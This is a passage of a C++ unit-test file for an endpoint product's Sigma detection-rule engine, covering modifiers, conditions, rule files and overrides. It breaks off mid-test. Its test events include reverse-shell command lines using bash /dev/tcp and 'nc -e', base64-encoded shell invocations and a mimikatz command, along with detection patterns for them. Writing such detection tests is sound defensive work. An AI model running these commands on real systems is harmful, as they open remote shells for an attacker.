// SPDX-License-Identifier: MIT
// The rule file language on its own: Sigma values, modifiers and
// conditions (cases from the Sigma rule format's own examples), what
// cannot be judged and why, the product's rule and override format, the
// overrides applied to findings, the rule folders' ownership checks, and the
// shipped SigmaHQ rules on recorded events.

#include "rules/files/RuleFile.h"
#include "rules/files/RuleFolders.h"
#include "rules/files/RuleSet.h"
#include "rules/files/SigmaDetection.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>
#include <yaml-cpp/yaml.h>

#include <sys/stat.h>
#include <unistd.h>

using namespace tarnwick;
using namespace tarnwick::engine;

namespace {

// ---------------------------------------------------------------- values

struct ValueCase {
    // Used as the test's name suffix, so it may hold only letters, digits and underscores.
    const char* name;
    // Modifier chain joined by '|', such as base64|contains; empty for a plain value.
    const char* modifiers;
    // A single match is enough, unless the chain holds all, in which case every value must match.
    QStringList values;
    // The event's value that the pattern is tested against.
    QString field;
    bool expected;
};

class SigmaValue : public ::testing::TestWithParam<ValueCase> {};

// matchValue gives nullopt when it cannot judge, with the reason in why. Every case here must be
// judged, and the result must equal expected.
TEST_P(SigmaValue, MatchesAsTheSpecificationSays)
{
    const ValueCase& c = GetParam();
    QString why;
    const auto got = Detection::matchValue(QString::fromLatin1(c.modifiers), c.values, c.field, &why);
    ASSERT_TRUE(got.has_value()) << why.toStdString();
    EXPECT_EQ(*got, c.expected) << c.field.toStdString();
}

// Plain values match the whole field, without regard to case. In the C++ literals, "a\\*b" is the
// value a\*b: an escaped star that matches only itself. "C:\\\\*" is C:\\*: an escaped backslash
// followed by a live wildcard, so it matches C:\Windows. "a\\\\\\*" is a\\\*: both escaped, so
// only the text a\* matches. A backslash before any other character stays as it is.
const ValueCase kValueCases[] = {
    {"PlainValueIsWholeAndCaseInsensitive", "", {QStringLiteral("/usr/bin/CURL")}, QStringLiteral("/usr/bin/curl"), true},
    {"PlainValueIsNoSubstring", "", {QStringLiteral("curl")}, QStringLiteral("/usr/bin/curl"), false},
    {"StarSpansAnyText", "", {QStringLiteral("antivirus_V*.exe")}, QStringLiteral("antivirus_V21.2.1.exe"), true},
    {"QuestionMarkIsOneCharacter", "", {QStringLiteral("prog?.exe")}, QStringLiteral("progA.exe"), true},
    {"QuestionMarkIsNotTwo", "", {QStringLiteral("prog?.exe")}, QStringLiteral("progAB.exe"), false},
    {"EscapedStarIsPlain", "", {QStringLiteral("a\\*b")}, QStringLiteral("a*b"), true},
    {"EscapedStarIsNoWildcard", "", {QStringLiteral("a\\*b")}, QStringLiteral("axxb"), false},
    {"EscapedBackslashThenWildcard", "", {QStringLiteral("C:\\\\*")}, QStringLiteral("C:\\Windows"), true},
    {"ThreeBackslashesEscapeBoth", "", {QStringLiteral("a\\\\\\*")}, QStringLiteral("a\\*"), true},
    {"ThreeBackslashesLeaveNoWildcard", "", {QStringLiteral("a\\\\\\*")}, QStringLiteral("a\\xyz"), false},
    {"PlainBackslashStays", "", {QStringLiteral("a\\b")}, QStringLiteral("a\\b"), true},
    {"ListIsOr", "", {QStringLiteral("EVILSERVICE"), QStringLiteral("svchost.exe -n evil")},
     QStringLiteral("svchost.exe -n evil"), true},
    {"Contains", "contains", {QStringLiteral("-d")}, QStringLiteral("base64 -d /tmp/x"), true},
    {"ContainsMisses", "contains", {QStringLiteral("--decode")}, QStringLiteral("base64 /tmp/x"), false},
    {"StartsWith", "startswith", {QStringLiteral("adm")}, QStringLiteral("administrator"), true},
    {"StartsWithIsAnchored", "startswith", {QStringLiteral("adm")}, QStringLiteral("sysadm"), false},
    {"EndsWith", "endswith", {QStringLiteral("/bash")}, QStringLiteral("/usr/bin/bash"), true},
    {"EndsWithIsAnchored", "endswith", {QStringLiteral("/bash")}, QStringLiteral("/usr/bin/bash5"), false},
    {"ContainsAllNeedsEvery", "contains|all", {QStringLiteral("OabVirtualDirectory"), QStringLiteral(" -ExternalUrl ")},
     QStringLiteral("Set-OabVirtualDirectory -ExternalUrl http://x"), true},
    {"ContainsAllMissesOne", "contains|all", {QStringLiteral("OabVirtualDirectory"), QStringLiteral(" -ExternalUrl ")},
     QStringLiteral("Set-OabVirtualDirectory -InternalUrl http://x"), false},
    {"WildcardInsideContains", "contains", {QStringLiteral("/dev/tcp/*/4444")}, QStringLiteral("bash -i >& /dev/tcp/10.0.0.1/4444"), true},
    {"RegexSearches", "re", {QStringLiteral("nc(at)? -e")}, QStringLiteral("/bin/nc -e /bin/sh 10.0.0.1"), true},
    {"RegexIsCaseSensitive", "re", {QStringLiteral("nc -e")}, QStringLiteral("NC -E"), false},
    {"RegexInsensitiveWithI", "re|i", {QStringLiteral("nc -e")}, QStringLiteral("NC -E"), true},
    {"RegexDotStopsAtNewline", "re", {QStringLiteral("a.b")}, QStringLiteral("a\nb"), false},
    {"RegexDotAllWithS", "re|s", {QStringLiteral("a.b")}, QStringLiteral("a\nb"), true},
    {"RegexAnchorsLinesWithM", "re|m", {QStringLiteral("^second$")}, QStringLiteral("first\nsecond"), true},
    {"Base64OfTheWholeValue", "base64|contains", {QStringLiteral("sh -c")}, QStringLiteral("echo c2ggLWM= | base64 -d"), true},
    {"Base64IsCaseSensitive", "base64|contains", {QStringLiteral("sh -c")}, QStringLiteral("echo C2GGLWM= | base64 -d"), false},
    {"Base64OffsetAtZero", "base64offset|contains", {QStringLiteral("/bin/bash")},
     QStringLiteral("echo ") + QString::fromLatin1(QByteArray("/bin/bash -i").toBase64()), true},
    {"Base64OffsetAtOne", "base64offset|contains", {QStringLiteral("/bin/bash")},
     QStringLiteral("echo ") + QString::fromLatin1(QByteArray("x/bin/bash -i").toBase64()), true},
    {"Base64OffsetAtTwo", "base64offset|contains", {QStringLiteral("/bin/bash")},
     QStringLiteral("echo ") + QString::fromLatin1(QByteArray("xy/bin/bash -i").toBase64()), true},
    {"Base64OffsetNotOtherText", "base64offset|contains", {QStringLiteral("/bin/bash")},
     QStringLiteral("echo ") + QString::fromLatin1(QByteArray("xy/bin/dash -i").toBase64()), false},
    {"WindashSlashFlag", "windash|contains", {QStringLiteral("-exec")}, QStringLiteral("find . /exec x"), true},
    {"WindashEnDash", "windash|contains", {QStringLiteral("-exec")}, QStringLiteral("find . \u2013exec x"), true},
    {"WindashHorizontalBar", "windash|contains", {QStringLiteral("-exec")}, QStringLiteral("find . \u2015exec x"), true},
    {"WindashNotOtherCharacters", "windash|contains", {QStringLiteral("-exec")}, QStringLiteral("find . +exec x"), false},
    {"CidrV4", "cidr", {QStringLiteral("10.0.0.0/8")}, QStringLiteral("10.1.2.3"), true},
    {"CidrV4Outside", "cidr", {QStringLiteral("10.0.0.0/8")}, QStringLiteral("11.0.0.1"), false},
    {"CidrV4MappedInV6", "cidr", {QStringLiteral("10.0.0.0/8")}, QStringLiteral("::ffff:10.9.9.9"), true},
    {"CidrV6", "cidr", {QStringLiteral("fe80::/10")}, QStringLiteral("fe80::1"), true},
    {"CidrV6Outside", "cidr", {QStringLiteral("fe80::/10")}, QStringLiteral("2001:db8::1"), false},
    {"CidrNotAnAddress", "cidr", {QStringLiteral("10.0.0.0/8")}, QStringLiteral("example.org"), false},
    {"CasedMatchesCase", "cased", {QStringLiteral("ABC")}, QStringLiteral("ABC"), true},
    {"CasedRefusesOtherCase", "cased", {QStringLiteral("ABC")}, QStringLiteral("abc"), false},
    {"NeqDiffers", "neq", {QStringLiteral("root"), QStringLiteral("daemon")}, QStringLiteral("alice"), true},
    {"NeqEqual", "neq", {QStringLiteral("root"), QStringLiteral("daemon")}, QStringLiteral("daemon"), false},
    {"GreaterThan", "gt", {QStringLiteral("1024")}, QStringLiteral("4444"), true},
    {"NotGreaterThan", "gt", {QStringLiteral("1024")}, QStringLiteral("80"), false},
    {"LessOrEqual", "lte", {QStringLiteral("1024")}, QStringLiteral("1024"), true},
};

// base64offset is tried at offsets 0, 1 and 2 because base64 encodes 3-byte groups, so text
// shifted by one or two bytes encodes differently. windash also accepts /, the en dash and the
// horizontal bar in place of a leading hyphen. cidr accepts IPv4-mapped IPv6 addresses and refuses
// non-addresses. neq holds only if the field differs from every value.
INSTANTIATE_TEST_SUITE_P(Cases, SigmaValue, ::testing::ValuesIn(kValueCases),
                         [](const auto& info) { return std::string(info.param.name); });

// A modifier chain or value that matchValue must refuse to judge.
struct RefusedValue {
    const char* name;
    const char* modifiers;
    QString value;
    // Part of the reason matchValue gives, not the whole of it.
    const char* reason; // part of the reason given
};

class SigmaValueRefused : public ::testing::TestWithParam<RefusedValue> {};

// Refusal means nullopt, plus a reason naming the cause; the field x is never reached.
TEST_P(SigmaValueRefused, SaysWhy)
{
    const RefusedValue& c = GetParam();
    QString why;
    EXPECT_FALSE(Detection::matchValue(QString::fromLatin1(c.modifiers), {c.value}, QStringLiteral("x"), &why).has_value());
    EXPECT_TRUE(why.contains(QLatin1String(c.reason))) << why.toStdString();
}

// UTF-16 modifiers, placeholders, field references and time modifiers are refused. So are unknown
// modifiers, a regex that does not compile, and a /40 prefix (beyond IPv4's 32 bits). i is refused
// without re, and gt is refused on text that is no number.
const RefusedValue kRefused[] = {
    {"Utf16", "utf16le|base64offset|contains", QStringLiteral("cmd"), "UTF-16"},
    {"Wide", "wide", QStringLiteral("cmd"), "UTF-16"},
    {"Expand", "expand", QStringLiteral("%Servers%"), "placeholders"},
    {"FieldRef", "fieldref", QStringLiteral("Image"), "comparing two fields"},
    {"TimeModifier", "hour", QStringLiteral("3"), "date"},
    {"UnknownModifier", "sometimes", QStringLiteral("x"), "unknown modifier"},
    {"BadRegex", "re", QStringLiteral("(unclosed"), "invalid regular expression"},
    {"BadNetwork", "cidr", QStringLiteral("10.0.0.0/40"), "invalid network"},
    {"ReFlagWithoutRe", "i", QStringLiteral("x"), "only follows 're'"},
    {"NumberExpected", "gt", QStringLiteral("many"), "no number"},
};

INSTANTIATE_TEST_SUITE_P(Cases, SigmaValueRefused, ::testing::ValuesIn(kRefused),
                         [](const auto& info) { return std::string(info.param.name); });

// ------------------------------------------------------------ conditions

std::shared_ptr<const Detection> compileYaml(const std::string& yaml, RuleEvent kind, DetectionProblem* problem)
{
    return Detection::compile(YAML::Load(yaml), kind, problem);
}

// Gives an event with only Image, CommandLine and User, so any other field, such as
// CurrentDirectory, is missing unless added.
EventRecord processEvent(const QString& image, const QString& cmdline, const QString& user = QStringLiteral("alice"))
{
    EventRecord e;
    e.kind = RuleEvent::process;
    e.fields.insert(QStringLiteral("Image"), image);
    e.fields.insert(QStringLiteral("CommandLine"), cmdline);
    e.fields.insert(QStringLiteral("User"), user);
    return e;
}

// A condition over four search identifiers, judged on an event built from the letters in present.
struct ConditionCase {
    const char* name;
    const char* condition;
    const char* present; // letters: a (image), b (--bee), r (root), h (--hidden)
    bool expected;
};

class SigmaCondition : public ::testing::TestWithParam<ConditionCase> {};

// The detection defines sel_a, sel_b, filter_r and _hidden. The event gets image /usr/bin/a or
// /usr/bin/z, a command line of prog plus --bee and/or --hidden, and user root or alice.
TEST_P(SigmaCondition, JoinsTheSearchIdentifiers)
{
    const ConditionCase& c = GetParam();
    const std::string yaml = std::string("sel_a:\n  Image|endswith: /a\n"
                                         "sel_b:\n  CommandLine|contains: --bee\n"
                                         "filter_r:\n  User: root\n"
                                         "_hidden:\n  CommandLine|contains: --hidden\n"
                                         "condition: ")
                           + c.condition + "\n";
    DetectionProblem problem;
    const auto d = compileYaml(yaml, RuleEvent::process, &problem);
    ASSERT_TRUE(d) << problem.reason.toStdString();
    const QString present = QLatin1String(c.present);
    const QString cmd = QStringLiteral("prog") + (present.contains(QLatin1Char('b')) ? QStringLiteral(" --bee") : QString())
                      + (present.contains(QLatin1Char('h')) ? QStringLiteral(" --hidden") : QString());
    const EventRecord e = processEvent(present.contains(QLatin1Char('a')) ? QStringLiteral("/usr/bin/a") : QStringLiteral("/usr/bin/z"),
                                       cmd, present.contains(QLatin1Char('r')) ? QStringLiteral("root") : QStringLiteral("alice"));
    EXPECT_EQ(d->matches(e), c.expected);
}

// Precedence traces. In "not sel_a and sel_b" with b, not false is true and sel_b is true, so it
// matches. In "sel_a or sel_b and filter_r" with a, and binds first: true or (false and false)
// gives true. With parentheses and only a, (true) and false gives false. Identifiers starting with
// _ are left out of "them": with only h, "1 of them" fails, and "all of them" holds with abr
// though _hidden does not.
const ConditionCase kConditions[] = {
    {"AndBoth", "sel_a and sel_b", "ab", true},
    {"AndOne", "sel_a and sel_b", "a", false},
    {"OrOne", "sel_a or sel_b", "b", true},
    {"OrNone", "sel_a or sel_b", "r", false},
    {"AndNotFiltered", "sel_a and not filter_r", "ar", false},
    {"AndNotPasses", "sel_a and not filter_r", "a", true},
    {"OneOfPattern", "1 of sel_*", "b", true},
    {"OneOfPatternNone", "1 of sel_*", "rh", false},
    {"AllOfPattern", "all of sel_*", "ab", true},
    {"AllOfPatternMissesOne", "all of sel_*", "a", false},
    {"OneOfThemSkipsUnderscore", "1 of them", "h", false},
    {"OneOfThem", "1 of them", "r", true},
    {"AllOfThemSkipsUnderscore", "all of them", "abr", true},
    {"NotBindsTighterThanAnd", "not sel_a and sel_b", "b", true},
    {"NotOnlyTheNextTerm", "not sel_a and sel_b", "ab", false},
    {"AndBindsTighterThanOr", "sel_a or sel_b and filter_r", "a", true},
    {"ParenthesesFirst", "(sel_a or sel_b) and filter_r", "a", false},
    {"ParenthesesHold", "(sel_a or sel_b) and filter_r", "br", true},
    {"OneOfAndNotOneOf", "1 of sel_* and not 1 of filter_*", "ar", false},
    {"NestedParentheses", "((sel_a) and (not (filter_r or _hidden)))", "ah", false},
    {"KeywordsAreLowerOrUpper", "sel_a AND NOT filter_r", "a", true},
};

INSTANTIATE_TEST_SUITE_P(Cases, SigmaCondition, ::testing::ValuesIn(kConditions),
                         [](const auto& info) { return std::string(info.param.name); });

// The first map needs Image ending /example. The second needs both its fields, so the bob event
// fails it and, with image /bin/z, fails the first as well.
TEST(SigmaDetection, ListOfMapsIsOrAndMapIsAnd)
{
    DetectionProblem problem;
    const auto d = compileYaml("selection:\n"
                               "  - Image|endswith: /example\n"
                               "  - CommandLine|contains: Test executable\n"
                               "    User: root\n"
                               "condition: selection\n",
                               RuleEvent::process, &problem);
    ASSERT_TRUE(d) << problem.reason.toStdString();
    EXPECT_TRUE(d->matches(processEvent(QStringLiteral("/bin/example"), QStringLiteral("x"))));
    EXPECT_TRUE(d->matches(processEvent(QStringLiteral("/bin/z"), QStringLiteral("a Test executable"), QStringLiteral("root"))));
    EXPECT_FALSE(d->matches(processEvent(QStringLiteral("/bin/z"), QStringLiteral("a Test executable"), QStringLiteral("bob"))));
}

// The condition given as a YAML list matches when any entry holds: bob matches b, and eve matches
// neither.
TEST(SigmaDetection, ConditionListIsOr)
{
    DetectionProblem problem;
    const auto d = compileYaml("a:\n  User: root\nb:\n  User: bob\ncondition:\n  - a\n  - b\n", RuleEvent::process, &problem);
    ASSERT_TRUE(d) << problem.reason.toStdString();
    EXPECT_TRUE(d->matches(processEvent(QStringLiteral("/x"), QStringLiteral("x"), QStringLiteral("bob"))));
    EXPECT_FALSE(d->matches(processEvent(QStringLiteral("/x"), QStringLiteral("x"), QStringLiteral("eve"))));
}

// Keywords name no field and are searched in every field of the event. Given as a list, any one
// keyword is enough; under '|all', every keyword must appear.
TEST(SigmaDetection, KeywordsSearchEveryField)
{
    DetectionProblem problem;
    const auto any = compileYaml("keywords:\n  - 'event::clear'\n  - 'event::drop'\ncondition: keywords\n", RuleEvent::process, &problem);
    ASSERT_TRUE(any) << problem.reason.toStdString();
    EXPECT_TRUE(any->matches(processEvent(QStringLiteral("/x"), QStringLiteral("mimikatz event::drop exit"))));
    EXPECT_FALSE(any->matches(processEvent(QStringLiteral("/x"), QStringLiteral("mimikatz exit"))));
    const auto all = compileYaml("keywords:\n  '|all':\n    - 'OabVirtualDirectory'\n    - ' -ExternalUrl '\ncondition: keywords\n",
                                 RuleEvent::process, &problem);
    ASSERT_TRUE(all) << problem.reason.toStdString();
    EXPECT_TRUE(all->matches(processEvent(QStringLiteral("/x"), QStringLiteral("Set-OabVirtualDirectory -ExternalUrl y"))));
    EXPECT_FALSE(all->matches(processEvent(QStringLiteral("/x"), QStringLiteral("Set-OabVirtualDirectory"))));
}

// A selection on CurrentDirectory, which the event carries only when withCwd is set, holding the
// value cwd.
struct SpecialCase {
    const char* name;
    const char* selection;
    bool withCwd;
    const char* cwd;
    bool expected;
};

class SigmaSpecialValue : public ::testing::TestWithParam<SpecialCase> {};

TEST_P(SigmaSpecialValue, ExistsNullAndEmpty)
{
    const SpecialCase& c = GetParam();
    DetectionProblem problem;
    const auto d = compileYaml(std::string("selection:\n  ") + c.selection + "\ncondition: selection\n", RuleEvent::process, &problem);
    ASSERT_TRUE(d) << problem.reason.toStdString();
    EventRecord e = processEvent(QStringLiteral("/x"), QStringLiteral("x"));
    if (c.withCwd)
        e.fields.insert(QStringLiteral("CurrentDirectory"), QLatin1String(c.cwd));
    EXPECT_EQ(d->matches(e), c.expected);
}

// exists: true needs the field present, even if empty, and exists: false needs it missing. null
// matches a missing field or an empty value. '' matches only a present, empty value.
const SpecialCase kSpecial[] = {
    {"ExistsTrueWithField", "CurrentDirectory|exists: true", true, "/tmp", true},
    {"ExistsTrueWithoutField", "CurrentDirectory|exists: true", false, "", false},
    {"ExistsFalseWithoutField", "CurrentDirectory|exists: false", false, "", true},
    {"ExistsTrueOnEmptyValue", "CurrentDirectory|exists: true", true, "", true},
    {"NullWithoutField", "CurrentDirectory: null", false, "", true},
    {"NullOnEmptyValue", "CurrentDirectory: null", true, "", true},
    {"NullOnValue", "CurrentDirectory: null", true, "/tmp", false},
    {"EmptyTextOnEmptyValue", "CurrentDirectory: ''", true, "", true},
    {"EmptyTextOnValue", "CurrentDirectory: ''", true, "/tmp", false},
    {"EmptyTextWithoutField", "CurrentDirectory: ''", false, "", false},
};

INSTANTIATE_TEST_SUITE_P(Cases, SigmaSpecialValue, ::testing::ValuesIn(kSpecial),
                         [](const auto& info) { return std::string(info.param.name); });

// Detection text that compile must refuse for the event kind, and part of the reason it gives.
struct UnjudgeableCase {
    const char* name;
    const char* detection;
    RuleEvent kind;
    const char* reason;
};

class SigmaUnjudgeable : public ::testing::TestWithParam<UnjudgeableCase> {};

TEST_P(SigmaUnjudgeable, IsRefusedWithItsReason)
{
    const UnjudgeableCase& c = GetParam();
    DetectionProblem problem;
    EXPECT_FALSE(compileYaml(c.detection, c.kind, &problem));
    EXPECT_TRUE(problem.reason.contains(QLatin1String(c.reason))) << problem.reason.toStdString();
}

// Refused cases: a field the process events never record; a file field under network_connection;
// aggregations, timeframe, an unknown identifier, an unclosed parenthesis and a trailing and; a
// pattern naming no identifier; null mixed into a value list; a missing condition; and any count
// but 1 of or all of.
const UnjudgeableCase kUnjudgeable[] = {
    {"FieldNotRecorded", "selection:\n  LogonId: 0\ncondition: selection\n", RuleEvent::process, "field 'LogonId' is not recorded"},
    {"FieldOfAnotherCategory", "selection:\n  TargetFilename: /x\ncondition: selection\n", RuleEvent::network,
     "not recorded for network_connection"},
    {"Aggregation", "selection:\n  User: root\ncondition: selection | count() > 5\n", RuleEvent::process, "aggregations"},
    {"Timeframe", "selection:\n  User: root\ntimeframe: 5m\ncondition: selection\n", RuleEvent::process, "timeframe"},
    {"UnknownIdentifier", "selection:\n  User: root\ncondition: selection and nope\n", RuleEvent::process, "does not define"},
    {"UnclosedParenthesis", "selection:\n  User: root\ncondition: (selection\n", RuleEvent::process, "not closed"},
    {"DanglingAnd", "selection:\n  User: root\ncondition: selection and\n", RuleEvent::process, "ends too early"},
    {"PatternNamesNothing", "selection:\n  User: root\ncondition: 1 of filter_*\n", RuleEvent::process, "names no search identifier"},
    {"NullAmongValues", "selection:\n  User:\n    - ''\n    - null\ncondition: selection\n", RuleEvent::process,
     "null cannot be one of several"},
    {"NoCondition", "selection:\n  User: root\n", RuleEvent::process, "no condition"},
    {"TwoOf", "a:\n  User: root\nb:\n  User: bob\ncondition: 2 of them\n", RuleEvent::process, "only '1 of' and 'all of'"},
};

INSTANTIATE_TEST_SUITE_P(Cases, SigmaUnjudgeable, ::testing::ValuesIn(kUnjudgeable),
                         [](const auto& info) { return std::string(info.param.name); });

// ------------------------------------------------------------ rule files

QByteArray lines(std::initializer_list<const char*> ls)
{
    QByteArray out;
    for (const char* l : ls)
        out += QByteArray(l) + '\n';
    return out;
}

// Three rules, one good; two overrides, one good. Errors come in file order with one-based line
// numbers. The bad severity is at 12, and DestinationPort is not recorded for file events (21).
// The relative path at 27 drops only that exception, so the user exception stays. The unreadable
// enabled at 30 drops that whole override.
TEST(RuleFile, BrokenPartsAreErrorsWithTheirLineAndTheRestLoads)
{
    const QByteArray yaml = lines({
        "rules:",                                       // 1
        "  - id: local/good",                           // 2
        "    title: Good rule",                         // 3
        "    severity: high",                           // 4
        "    event: process",                           // 5
        "    detection:",                               // 6
        "      selection:",                             // 7
        "        Image|endswith: /nc",                  // 8
        "      condition: selection",                   // 9
        "  - id: local/bad-severity",                   // 10
        "    title: Bad",                               // 11
        "    severity: urgent",                         // 12
        "    event: process",                           // 13
        "    detection: {selection: {User: x}, condition: selection}", // 14
        "  - id: local/bad-field",                      // 15
        "    title: Bad field",                         // 16
        "    severity: low",                            // 17
        "    event: file",                              // 18
        "    detection:",                               // 19
        "      selection:",                             // 20
        "        DestinationPort: 4444",                // 21
        "      condition: selection",                   // 22
        "overrides:",                                   // 23
        "  - id: reverse-shell",                        // 24
        "    severity: medium",                         // 25
        "    exceptions:",                              // 26
        "      - path: relative/path",                  // 27
        "      - user: backup",                         // 28
        "  - id: local/good",                           // 29
        "    enabled: maybe",                           // 30
    });
    const RuleFileContent c = parseRuleFile(yaml, QStringLiteral("local.yml"));
    ASSERT_EQ(c.rules.size(), 1);
    EXPECT_EQ(c.rules[0].id, QStringLiteral("local/good"));
    EXPECT_EQ(c.rules[0].severity, Severity::high);
    EXPECT_EQ(c.rules[0].line, 1);
    ASSERT_EQ(c.overrides.size(), 1);
    EXPECT_EQ(c.overrides[0].severity, Severity::medium);
    ASSERT_EQ(c.overrides[0].exceptions.size(), 1) << "the bad exception is dropped, the good one kept";
    EXPECT_EQ(c.overrides[0].exceptions[0].user, QStringLiteral("backup"));
    QStringList texts;
    for (const RuleError& e : c.errors)
        texts << e.text();
    ASSERT_EQ(c.errors.size(), 4) << texts.join(QLatin1Char('\n')).toStdString();
    EXPECT_TRUE(texts[0].startsWith(QStringLiteral("local.yml:12: rule local/bad-severity: 'severity'"))) << texts[0].toStdString();
    EXPECT_TRUE(texts[1].startsWith(QStringLiteral("local.yml:21: rule local/bad-field: field 'DestinationPort'")))
        << texts[1].toStdString();
    EXPECT_TRUE(texts[2].startsWith(QStringLiteral("local.yml:27: path and parent must be absolute"))) << texts[2].toStdString();
    EXPECT_TRUE(texts[3].startsWith(QStringLiteral("local.yml:30: override of local/good: 'enabled'"))) << texts[3].toStdString();
}

TEST(RuleFile, SyntaxErrorNamesItsLine)
{
    const RuleFileContent c = parseRuleFile(lines({"rules:", "  - id: x", "    title: [unclosed"}), QStringLiteral("bad.yml"));
    ASSERT_EQ(c.errors.size(), 1);
    EXPECT_TRUE(c.errors[0].line >= 2) << c.errors[0].text().toStdString();
    EXPECT_TRUE(c.rules.isEmpty());
}

// The documents split on --- are parsed apart. The first is neither rule nor override and gives
// one error, while the override in the second still loads.
TEST(RuleFile, OneBrokenDocumentLeavesTheOthers)
{
    const QByteArray yaml = lines({"title: Not a rule", "---", "overrides:", "  - id: shm-exec", "    enabled: false"});
    const RuleFileContent c = parseRuleFile(yaml, QStringLiteral("multi.yml"));
    EXPECT_EQ(c.errors.size(), 1);
    ASSERT_EQ(c.overrides.size(), 1);
    EXPECT_EQ(c.overrides[0].enabled, false);
    EXPECT_EQ(c.overrides[0].line, 3);
}

// A Sigma header block: whether it compiles (judged), whether it is on by default (enabled), and
// part of the skip reason (empty when none).
struct SigmaHeaderCase {
    const char* name;
    const char* header;
    bool judged;
    bool enabled;
    const char* reason;
};

class SigmaRuleHeader : public ::testing::TestWithParam<SigmaHeaderCase> {};

// The header is placed between the tags and the detection. Every case keeps the author and takes
// the technique from attack.t1059.004, written T1059.004.
TEST_P(SigmaRuleHeader, DecidesLoadAndDefault)
{
    const SigmaHeaderCase& c = GetParam();
    const QByteArray yaml = QByteArray("title: T\nid: 11111111-2222-3333-4444-555555555555\nauthor: Someone\n"
                                       "tags:\n  - attack.execution\n  - attack.t1059.004\n")
                          + c.header + "detection:\n  selection:\n    Image|endswith: /sh\n  condition: selection\n";
    const RuleFileContent content = parseRuleFile(yaml, QStringLiteral("s.yml"));
    ASSERT_EQ(content.rules.size(), 1) << (content.errors.isEmpty() ? "" : content.errors[0].text().toStdString());
    const RuleDef& r = content.rules[0];
    EXPECT_EQ(bool(r.detection), c.judged);
    EXPECT_EQ(r.enabled, c.enabled);
    EXPECT_TRUE(r.skipped.contains(QLatin1String(c.reason))) << r.skipped.toStdString();
    EXPECT_EQ(r.author, QStringLiteral("Someone"));
    EXPECT_EQ(r.technique, QStringLiteral("T1059.004"));
}

// test or stable with high or critical is on by default. medium, or experimental even at high,
// loads but stays off. deprecated, a product other than linux, an unhandled category and any
// service are skipped with that reason, and no detection is built.
const SigmaHeaderCase kHeaders[] = {
    {"HighTestIsOn", "status: test\nlevel: high\nlogsource:\n  product: linux\n  category: process_creation\n", true, true, ""},
    {"CriticalStableIsOn", "status: stable\nlevel: critical\nlogsource:\n  product: linux\n  category: process_creation\n", true, true, ""},
    {"MediumIsOff", "status: test\nlevel: medium\nlogsource:\n  product: linux\n  category: process_creation\n", true, false, ""},
    {"ExperimentalHighIsOff", "status: experimental\nlevel: high\nlogsource:\n  product: linux\n  category: process_creation\n",
     true, false, ""},
    {"DeprecatedIsSkipped", "status: deprecated\nlevel: high\nlogsource:\n  product: linux\n  category: process_creation\n",
     false, false, "status deprecated"},
    {"OtherProductIsSkipped", "status: test\nlevel: high\nlogsource:\n  product: windows\n  category: process_creation\n",
     false, false, "product windows"},
    {"OtherCategoryIsSkipped", "status: test\nlevel: high\nlogsource:\n  product: linux\n  category: registry_set\n", false,
     false, "category registry_set"},
    {"ServiceIsSkipped", "status: test\nlevel: high\nlogsource:\n  product: linux\n  service: auditd\n", false, false,
     "service auditd"},
};

INSTANTIATE_TEST_SUITE_P(Cases, SigmaRuleHeader, ::testing::ValuesIn(kHeaders),
                         [](const auto& info) { return std::string(info.param.name); });

// --------------------------------------------------------------- overrides

RuleFileContent contentOf(const QByteArray& yaml, const char* name = "o.yml")
{
    return parseRuleFile(yaml, QLatin1String(name));
}

// Two built-in rows, in the order id, title, severity, technique and source, for the rule sets
// below.
const QList<BuiltinRule> kBuiltins = {
    {QStringLiteral("reverse-shell"), QStringLiteral("Reverse shell"), Severity::critical, QStringLiteral("T1059.004"), Source::process},
    {QStringLiteral("files/burst"), QStringLiteral("Ransomware burst"), Severity::critical, QStringLiteral("T1486"), Source::files},
};

// exeRootOnly marks an executable whose folders only root can change; path exceptions depend on
// it.
RuleSubject subject(const QString& exe, bool rootOnly, uid_t uid = 1000, const QString& user = QStringLiteral("alice"))
{
    RuleSubject s;
    s.exe = exe;
    s.exeRootOnly = rootOnly;
    s.uid = uid;
    s.user = user;
    return s;
}

// Both files re-rate reverse-shell, and the later one wins: critical becomes low. files/burst is
// turned off, so judge gives nullopt. The rows record each override as file:line and give the
// turning-off as the reason.
TEST(RuleSet, OverridesDisableAndReRateBuiltInsLaterFileWins)
{
    const RuleSet set(kBuiltins, {contentOf(lines({"overrides:", "  - id: reverse-shell", "    severity: medium",
                                                   "  - id: files/burst", "    enabled: false"}),
                                            "10-first.yml"),
                                  contentOf(lines({"overrides:", "  - id: reverse-shell", "    severity: low"}), "20-second.yml")});
    EXPECT_TRUE(set.errors().isEmpty());
    EXPECT_EQ(set.judge(QStringLiteral("reverse-shell"), Severity::critical, {}), Severity::low);
    EXPECT_EQ(set.judge(QStringLiteral("files/burst"), Severity::critical, {}), std::nullopt);
    EXPECT_EQ(set.judge(QStringLiteral("no-such-rule"), Severity::high, {}), Severity::high) << "unknown ids pass as raised";
    const QList<RuleRow> rows = set.rows();
    ASSERT_EQ(rows.size(), 2);
    EXPECT_EQ(rows[0].state, QStringLiteral("enabled"));
    EXPECT_TRUE(rows[0].reRated);
    EXPECT_EQ(rows[0].overriddenBy, (QStringList{QStringLiteral("10-first.yml:2"), QStringLiteral("20-second.yml:2")}));
    EXPECT_EQ(rows[1].state, QStringLiteral("disabled"));
    EXPECT_EQ(rows[1].reason, QStringLiteral("turned off by 10-first.yml:4"));
}

// A file rule reusing a built-in id and an override naming no rule are both errors. The built-in
// keeps its critical rating; the clashing rule's low is not applied.
TEST(RuleSet, OverrideOfNoRuleAndDuplicateIdsAreErrors)
{
    const QByteArray rule = lines({"rules:", "  - id: reverse-shell", "    title: Clash", "    severity: low", "    event: process",
                                   "    detection: {s: {User: x}, condition: s}", "overrides:", "  - id: nothing-here",
                                   "    enabled: false"});
    const RuleSet set(kBuiltins, {contentOf(rule)});
    ASSERT_EQ(set.errors().size(), 2);
    EXPECT_TRUE(set.errors()[0].reason.contains(QLatin1String("already defined by the engine")));
    EXPECT_TRUE(set.errors()[1].reason.contains(QLatin1String("no rule has this id")));
    EXPECT_EQ(set.judge(QStringLiteral("reverse-shell"), Severity::critical, {}), Severity::critical);
}

// The rule needs LogonId, which process events do not record, so it is skipped. enabled: true
// cannot turn it on, and matching finds no rule for a process event.
TEST(RuleSet, SkippedRuleStaysOffWhateverAnOverrideSays)
{
    const QByteArray sigma = lines({"title: Needs LogonId", "id: aaaaaaaa-0000-0000-0000-000000000001", "status: stable", "level: high",
                                    "logsource: {product: linux, category: process_creation}",
                                    "detection: {s: {LogonId: 0}, condition: s}"});
